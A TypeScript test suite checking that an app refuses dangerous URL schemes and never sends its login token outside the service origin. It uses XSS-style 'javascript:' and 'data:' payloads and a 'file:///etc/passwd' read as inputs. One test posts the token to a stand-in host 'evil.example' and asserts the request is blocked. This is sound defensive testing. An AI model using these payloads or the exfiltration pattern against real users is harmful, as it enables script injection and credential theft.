/*
 * Checks that only known kinds of address are opened and that the login token stays with the
 * service, first on the plain functions, then through the HTTP client, the web page screen and the
 * update dialog. The token is held in memory between calls, so each test that sets one clears it
 * at its end. The screen tests draw the app with renderApp and judge it by the text, frames,
 * dialogs and toasts that result.
 */
import { fireEvent, screen, waitFor } from '@testing-library/react';
import { describe, expect, it } from 'vitest';
import { dialogs } from '@platform/dialogs';
import { toast } from '@platform/toast';
import { upgrade } from '@platform/upgrade';
import { fakeService } from '@test-support/fakeService';
import { renderApp } from '@test-support/renderApp';
import { ADDRESS_REFUSED, addressKind, openableAddress } from './addresses';
import { http } from './http';
import { RequestUtlis } from './RequestUtlis';
import { kuaishouProxyURL } from './settings';
import { setToken } from './token';

describe('the addresses the app opens', () => {
  it.each([
    ['http://127.0.0.1/page', 'web'],
    ['HTTPS://example.com/a?b=c', 'web'],
    ['kwai://work/123', 'app'],
    ['gifshow://profile/9', 'app'],
    ['weixin://dl/business', 'app'],
    ['alipays://platformapi/startapp', 'app'],
    ['javascript:alert(1)', null],
    ['JavaScript:alert(1)', null],
    [' javascript:alert(1)', null],
    ['\u0001javascript:alert(1)', null],
    ['data:text/html,<script>alert(1)</script>', null],
    ['file:///etc/passwd', null],
    ['intent://x#Intent;end', null],
    ['vbscript:msgbox', null],
    ['about:blank', null],
    ['//evil.example/x', null],
    ['/relative/page', null],
    ['http:/missing-host', null],
    ['http://', null],
    ['', null],
    [42, null],
    [null, null],
    [{ url: 'http://x' }, null],
  ])('%j is %s', (address, kind) => {
    expect(addressKind(address)).toBe(kind);
  });

  it('refuses every address that carries the login token, plain or encoded', () => {
    // The slash and the plus change under encoding, to t%2Fk%2B1, so the plain search and the
    // encoded one are both put to use.
    setToken('t/k+1');
    expect(openableAddress('http://127.0.0.1/p?x=1')).toBe('http://127.0.0.1/p?x=1');
    expect(openableAddress('http://127.0.0.1/p?token=t/k+1')).toBeNull();
    expect(openableAddress(`http://127.0.0.1/p?token=${encodeURIComponent('t/k+1')}`)).toBeNull();
    expect(openableAddress('weixin://share?u=t/k+1')).toBeNull();
    setToken(undefined);
  });
});

describe('the login token', () => {
  // What counts is the token's value, in the address or the body, not a parameter of that name:
  // token=anm still goes out to the proxy.
  it('goes to the service origin, and a request elsewhere that carries it is never sent', async () => {
    const service = fakeService().on('/', { err: 0 });
    setToken('secret-token-1');
    // Turns the outcome into true or false, so a refused request can be compared like any other
    // value.
    const sent = (p: Promise<unknown>) =>
      p.then(
        () => true,
        () => false,
      );
    // The Kuaishou proxy, a page, an address of a reply: the token would leave the service's origin.
    expect(await sent(http.get('http://proxy.example/rest/n/user/search?token=secret-token-1'))).toBe(false);
    expect(await sent(http.post('http://evil.example/collect', 'token=secret-token-1'))).toBe(false);
    expect(service.requests).toHaveLength(0);
    // The same calls without it go out, and the service gets it as always.
    expect(
      await sent(http.get(`${kuaishouProxyURL}/rest/n/user/search?token=anm&count=10&user_name=x`)),
    ).toBe(true);
    // Starts as text that neither callback is expected to give, so null proves the success
    // callback ran.
    let failed: unknown = 'no';
    RequestUtlis.post(
      '/user/profile',
      { token: 'secret-token-1' },
      () => (failed = null),
      (e) => (failed = e),
    );
    await waitFor(() => expect(failed).toBeNull());
    expect(service.requestsTo('/user/profile')[0].form.token).toBe('secret-token-1');
    setToken(undefined);
  });
});

const Stub = () => null;

describe('the web page screen', () => {
  // The last address is of the web kind and is refused only for the token it carries; the empty
  // one has no scheme.
  it.each([
    ['javascript:alert(document.cookie)'],
    ['data:text/html,<h1>x</h1>'],
    ['file:///sdcard/a.html'],
    [''],
    ['http://127.0.0.1/page?token=secret-token-2'],
  ])('refuses %s with a message, loading nothing', async (url) => {
    setToken('secret-token-2');
    renderApp({
      routes: [{ name: 'HomeTab' }, { name: 'WebViewPage', params: { title: '活动', url } }],
      screens: { HomeTab: { component: Stub } },
    });
    // Waiting for the message first means the screen has made its choice, so the iframe is absent
    // by decision and not merely late.
    expect(await screen.findByText(ADDRESS_REFUSED)).toBeTruthy();
    expect(document.querySelector('iframe')).toBeNull();
    setToken(undefined);
  });

  it('loads a web page', async () => {
    renderApp({
      routes: [
        { name: 'HomeTab' },
        { name: 'WebViewPage', params: { title: '活动', url: 'http://127.0.0.1/p' } },
      ],
      screens: { HomeTab: { component: Stub } },
    });
    await waitFor(() =>
      expect(document.querySelector('iframe')?.getAttribute('src')).toBe('http://127.0.0.1/p'),
    );
    expect(screen.queryByText(ADDRESS_REFUSED)).toBeNull();
  });
});

describe('an update offer', () => {
  it('downloads only from a web address', async () => {
    // The reply offers an upgrade whose download_url is not a web address, so confirming the
    // dialog has to end in the refusal toast.
    fakeService()
      .on('/apphome', { err: 0, data: { topbanner: [], apps: [] } })
      .on('/system/checkupdate', {
        err: 0,
        can_upgrade: true,
        download_url: 'javascript:alert(1)',
        ver_title: '新版本',
      });
    renderApp({ routes: [{ name: 'HomeTab' }] });
    await waitFor(() => expect(dialogs.shown()).toHaveLength(1));
    fireEvent.click(await screen.findByRole('button', { name: '确认' }));
    await waitFor(() => expect(toast.history().map((t) => t.text)).toEqual([ADDRESS_REFUSED]));
    // Read after the toast, when the click has been handled.
    expect(upgrade.requested()).toEqual([]);
  });
});
